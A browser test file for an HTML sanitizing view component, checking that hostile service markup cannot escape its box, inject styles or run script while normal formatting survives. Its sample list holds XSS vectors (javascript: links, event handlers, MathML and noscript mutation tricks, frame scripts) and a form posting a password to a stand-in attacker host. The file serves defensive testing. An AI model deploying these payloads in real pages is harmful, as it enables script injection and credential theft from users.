/*
 * Renders samples of HTML through HtmlView in a real browser and judges the outcome by computed
 * styles, resolved addresses and hit testing, not by comparing strings. Each hostile sample gets a
 * fresh page from box, is rendered, given time to act through settle, and then checked. It runs
 * once with the default renderers and once with the image renderer. The second group holds the
 * opposite demand, that ordinary formatting survives, so a view that simply dropped all markup
 * would fail.
 */
import { cleanup, render } from '@testing-library/react';
import { HtmlView } from './HtmlView';
import { htmlImageRenderer } from './NetworkImage';

// Hostile service HTML, rendered in a real browser into a small box beside a button of the app's
// own: whatever the markup tries, the button still takes the tap, the page keeps its styles, and
// nothing active, positioned or foreign survives.

const EVIL = 'https://evil.example';
/**
 * A selector list, so one match of any kind fails the check. It names svg and math as whole
 * elements, which rules out their contents along with them.
 */
const FORBIDDEN =
  'style, script, link, base, meta, form, input, button, textarea, select, iframe, object, embed, svg, math, template';

/**
 * The name fills $name in the test titles. Without kept, the text left over is not checked.
 */
interface Hostile {
  name: string;
  html: string;
  /** Text that must still be shown, when the case has harmless content too. */
  kept?: string;
}

/**
 * Samples with script code try to set __pwned on the app's window, the framed one through parent;
 * expectPageIntact reads that flag. In the escape sample the doubled backslash is the template
 * literal's way of writing one, so the CSS parser receives p\osition, which it reads as position.
 */
const hostile: Hostile[] = [
  {
    name: 'a fixed overlay',
    html: `<div style="position:fixed;inset:0;z-index:99999;background:red">Pay now</div>`,
    kept: 'Pay now',
  },
  {
    name: 'an absolute overlay',
    html: `<p style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:9">Cover</p>`,
    kept: 'Cover',
  },
  { name: 'a sticky bar', html: `<div style="position: sticky; top: 0; height: 100vh">Bar</div>` },
  {
    name: 'a position hidden in a comment and an escape',
    html: `<div style="pos/**/ition:fixed; p\\osition: fixed; inset:0">x</div>`,
  },
  {
    name: 'negative margins and transforms',
    html: `<div style="margin-top:-900px;transform:scale(40);width:9999px;height:9999px">big</div>`,
  },
  { name: 'an enormous font', html: `<span style="font-size:4000px">huge</span>`, kept: 'huge' },
  {
    name: 'a style element',
    html: `<style>p,div,button{display:none!important}*{color:red!important}</style><p>Text</p>`,
    kept: 'Text',
  },
  {
    name: 'a style element inside a table',
    html: `<table><tr><td><style>button{visibility:hidden}</style>cell</td></tr></table>`,
    kept: 'cell',
  },
  { name: 'a stylesheet link', html: `<link rel="stylesheet" href="${EVIL}/x.css"><p>Text</p>` },
  {
    name: 'a form that posts a password elsewhere',
    html: `<form action="${EVIL}/steal" method="post"><input type="password" name="p" placeholder="Password"><button>Sign in</button></form>`,
  },
  {
    name: 'a lone input and text area',
    html: `<input autofocus onfocus="window.__pwned=1"><textarea>t</textarea><select><option>o</option></select>`,
  },
  {
    name: 'a background image from another host',
    html: `<div style="background:url(${EVIL}/track.png) red">bg</div>`,
    kept: 'bg',
  },
  {
    name: 'a background image property',
    html: `<div style="background-image: url('${EVIL}/t.png'); color: blue">bg</div>`,
  },
  {
    name: 'an image from another host',
    html: `<img src="${EVIL}/t.png" alt="t"><img src="//evil.example/p.png" alt="p"><img srcset="${EVIL}/s.png 2x" alt="s">`,
  },
  { name: 'an image error handler', html: `<img src="/missing.png" onerror="window.__pwned=1" alt="m">` },
  { name: 'a javascript link', html: `<a href="javascript:window.__pwned=1">go</a>`, kept: 'go' },
  {
    name: 'a javascript link in disguise',
    html: `<a href=" &#106;ava&#x09;script:window.__pwned=1">go</a><a href="JaVaScRiPt:window.__pwned=1">go2</a>`,
  },
  {
    name: "a link that would open in the app's own window",
    html: `<a href="https://example.com/" target="_top" rel="opener">top</a>`,
    kept: 'top',
  },
  {
    name: 'a data link',
    html: `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">open</a>`,
  },
  {
    name: 'a vbscript and blob link',
    html: `<a href="vbscript:msgbox(1)">v</a><a href="blob:${EVIL}/x">b</a>`,
  },
  {
    name: 'an SVG with a script link',
    html: `<svg><a xlink:href="javascript:window.__pwned=1"><text x="0" y="20">svg</text></a></svg>`,
  },
  {
    name: 'an SVG foreign object overlay',
    html: `<svg><foreignObject width="9999" height="9999"><div style="position:fixed;inset:0">fo</div></foreignObject></svg>`,
  },
  {
    name: 'an SVG style and animation',
    html: `<svg><style>*{display:none}</style><animate attributeName="href" to="javascript:alert(1)"/></svg>`,
  },
  {
    name: 'a MathML namespace confusion',
    html: `<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">`,
  },
  { name: 'a MathML link', html: `<math href="javascript:window.__pwned=1"><mi>x</mi></math>` },
  {
    name: 'a base element',
    html: `<base href="${EVIL}/"><a href="page">rel</a><img src="logo.png" alt="l">`,
  },
  { name: 'a meta refresh', html: `<meta http-equiv="refresh" content="0;url=${EVIL}/">` },
  {
    name: 'frames and plug-ins',
    html: `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe><object data="${EVIL}/x.swf"></object><embed src="${EVIL}/x">`,
  },
  { name: 'a script element', html: `<script>window.__pwned=1</script><p>after</p>`, kept: 'after' },
  {
    name: 'an event handler on text',
    html: `<p onclick="window.__pwned=1" onmouseover="window.__pwned=1">hover</p>`,
    kept: 'hover',
  },
  {
    name: "the app's own class names",
    html: `<div class="MuiBackdrop-root MuiModal-backdrop fa-stack-1x">c</div>`,
  },
  {
    name: 'global clobbering by id and name',
    html: `<img name="getElementById" id="root" alt="x"><a id="location" href="/">l</a>`,
  },
  {
    name: 'a template and noscript',
    html: `<template><img src=x onerror="window.__pwned=1"></template><noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></noscript>`,
  },
];

/**
 * The flag is optional because deleting a property under strict type checks requires that.
 */
type Flagged = Window & { __pwned?: number };

/**
 * Builds the page a sample is rendered into. The button covers x 0 to 200 and y 0 to 40, while the
 * host starts at y 300, so the two do not overlap unless content breaks out. The host is appended
 * last and would paint above the button if it did, which lets the hit test notice an overlay even
 * without a z-index.
 */
function box(): { host: HTMLElement; outside: HTMLButtonElement } {
  // Removes whatever the previous case left in the body, including its button and probe.
  document.body.replaceChildren();
  document.body.style.margin = '0';
  const outside = document.createElement('button');
  outside.textContent = 'App button';
  outside.style.cssText = 'position:fixed;left:0;top:0;width:200px;height:40px';
  const probe = document.createElement('p');
  probe.id = 'probe';
  probe.textContent = 'Later screen';
  const host = document.createElement('div');
  host.style.cssText = 'position:absolute;left:0;top:300px;width:300px;height:120px';
  document.body.append(outside, probe, host);
  return { host, outside };
}

/** Nothing active, positioned or foreign is left in the view's own markup. */
function expectCleanMarkup(host: HTMLElement): void {
  // The view's root element. The queries below cover its descendants and leave out the root
  // itself, which may therefore carry styling of its own.
  const view = host.firstElementChild as HTMLElement;
  expect(view.querySelectorAll(FORBIDDEN)).toHaveLength(0);
  for (const element of view.querySelectorAll<HTMLElement>('*')) {
    // The computed style shows what the browser made of a declaration, however it was spelled and
    // whether it came from an attribute or a stylesheet.
    const computed = getComputedStyle(element);
    expect(computed.position, element.outerHTML).toBe('static');
    expect(computed.backgroundImage, element.outerHTML).toBe('none');
    // Inherited sizes count too. The 4000px sample passes when its size is dropped or brought down
    // to 48 or less.
    expect(parseFloat(computed.fontSize)).toBeLessThanOrEqual(48);
    for (const { name } of element.attributes) {
      // The pattern is anchored at the start: on and xlink match as prefixes, the others as whole
      // names. So onclick and srcset fail, while width and src pass.
      expect(name, element.outerHTML).not.toMatch(/^(on|id$|name$|class$|srcset$|xlink)/);
    }
  }
  for (const link of view.querySelectorAll('a')) {
    expect(link.target).toBe('_blank');
    expect(link.rel).toBe('noopener noreferrer');
    // A link may have lost its href and stay as plain text. When there is one, link.href is the
    // resolved address, so a relative page takes the protocol of the test page.
    if (link.hasAttribute('href')) expect(new URL(link.href).protocol).toMatch(/^(https?|mailto|tel):$/);
  }
  // The view's paint stays in its box.
  expect(getComputedStyle(view).contain).toBe('content');
}

/** The app's button still takes the tap, the page keeps its look, and no image reaches another host. */
function expectPageIntact(host: HTMLElement, outside: HTMLButtonElement): void {
  // The src property is resolved as well, so an address that starts with two slashes is compared
  // by its real host. A data image has the origin "null" and would fail here, which matters when
  // adding samples.
  for (const image of host.querySelectorAll('img')) {
    if (image.hasAttribute('src')) expect(new URL(image.src).origin).toBe(location.origin);
  }
  // The app's own button still takes the tap, and the rest of the page keeps its look.
  expect(document.elementFromPoint(100, 20)).toBe(outside);
  // Fails if a style element from a sample took effect on the page, as the one that hides every
  // button would.
  expect(getComputedStyle(outside).display).not.toBe('none');
  // The probe has no colour of its own, so it shows the default black unless a foreign rule such
  // as the red one reaches it.
  expect(getComputedStyle(document.getElementById('probe')!).color).toBe('rgb(0, 0, 0)');
  // Searches the whole document, not just the host, because these elements act on the page
  // wherever they stand.
  expect(document.querySelectorAll('base, meta[http-equiv], link[rel="stylesheet"]')).toHaveLength(0);
  // The two are equal as long as no base element changes how relative addresses resolve.
  expect(document.baseURI).toBe(location.href);
  expect((window as Flagged).__pwned).toBeUndefined();
  expect(location.href).not.toContain('evil.example');
}

/**
 * Image errors and similar events arrive after rendering, so the flag must be read after a pause;
 * read at once, it could miss a handler about to run.
 */
const settle = () => new Promise((resolve) => setTimeout(resolve, 50));

describe('hostile service HTML', () => {
  afterEach(() => {
    cleanup();
    // The flag lives on the window and outlasts the unmount, so one failing case would otherwise
    // fail those after it.
    delete (window as Flagged).__pwned;
  });

  it.each(hostile)('contains $name', async ({ html, kept }) => {
    const { host, outside } = box();
    // Rendering into the given container keeps the sample inside the measured box instead of in a
    // new element appended to the body.
    render(<HtmlView html={html} />, { container: host });
    await settle();
    expectCleanMarkup(host);
    expectPageIntact(host, outside);
    if (kept !== undefined) expect(host.textContent).toContain(kept);
  });

  // The renderer draws the app's own faces (icons, rings), so only the page is checked.
  it.each(hostile)('contains $name with the image renderer too', async ({ html }) => {
    const { host, outside } = box();
    render(<HtmlView html={html} renderers={{ img: htmlImageRenderer }} />, { container: host });
    await settle();
    expectPageIntact(host, outside);
  });
});

describe('the HTML the service means', () => {
  // These samples run no script, so unmounting is enough and there is no flag to clear.
  afterEach(cleanup);

  it('keeps the question template: bold 18 px with the number in red', () => {
    const { host } = box();
    render(
      <HtmlView html="<div style='font-size:18px;font-weight:bold;'><span style='color:red;'>#12</span> - Which?</div>" />,
      { container: host },
    );
    // Finds the span by its exact text. If it were missing, getComputedStyle would throw on
    // undefined and the test would still fail.
    const number = [...host.querySelectorAll('span')].find((span) => span.textContent === '#12')!;
    expect(getComputedStyle(number).color).toBe('rgb(255, 0, 0)');
    // Relies on the span staying a direct child of the styled div; its 18px is under the limit of
    // 48 applied to the hostile samples.
    expect(getComputedStyle(number.parentElement!).fontSize).toBe('18px');
    // Browsers report bold as the number 700, and red above as its rgb form.
    expect(getComputedStyle(number.parentElement!).fontWeight).toBe('700');
  });

  // Each selector matches only if structure and attributes survive together: h3 + p sub needs the
  // paragraph right after the heading and the sub inside it. The style selectors look for the
  // property names, not their values.
  it.each<[string, string, string]>([
    [
      'a table',
      '<table><thead><tr><th colspan="2">Dose</th></tr></thead><tbody><tr><td>5</td><td>mg</td></tr></tbody></table>',
      'th[colspan="2"]',
    ],
    ['lists', '<ol start="3"><li>one</li></ol><ul><li><b>two</b></li></ul>', 'ol[start="3"] li'],
    [
      'headings and marks',
      '<h3>Key</h3><p><strong>s</strong><em>e</em><u>u</u>H<sub>2</sub>O x<sup>2</sup><br>next</p>',
      'h3 + p sub',
    ],
    [
      'a link to the web',
      '<a href="https://example.com/study-guide" title="Guide">guide</a>',
      'a[href="https://example.com/study-guide"][title="Guide"]',
    ],
    [
      'an image of the service',
      '<img src="/images/questions/ecg.svg" alt="ECG" width="40" height="20">',
      'img[src="/images/questions/ecg.svg"][alt="ECG"]',
    ],
    [
      'an inline raster image',
      '<img src="data:image/png;base64,iVBORw0KGgo=" alt="dot">',
      'img[alt="dot"][src^="data:image/png"]',
    ],
    [
      'text alignment and colours',
      '<p style="text-align:center;color:#1565c0;background-color:#fff3e0">c</p>',
      'p[style*="text-align"][style*="background-color"]',
    ],
  ])('keeps %s', (_name, html, selector) => {
    const { host } = box();
    render(<HtmlView html={html} />, { container: host });
    // No pause is needed here, since render has already put the markup in place when it returns
    // and nothing that loads later is examined.
    expect(host.querySelector(selector)).not.toBeNull();
  });
});
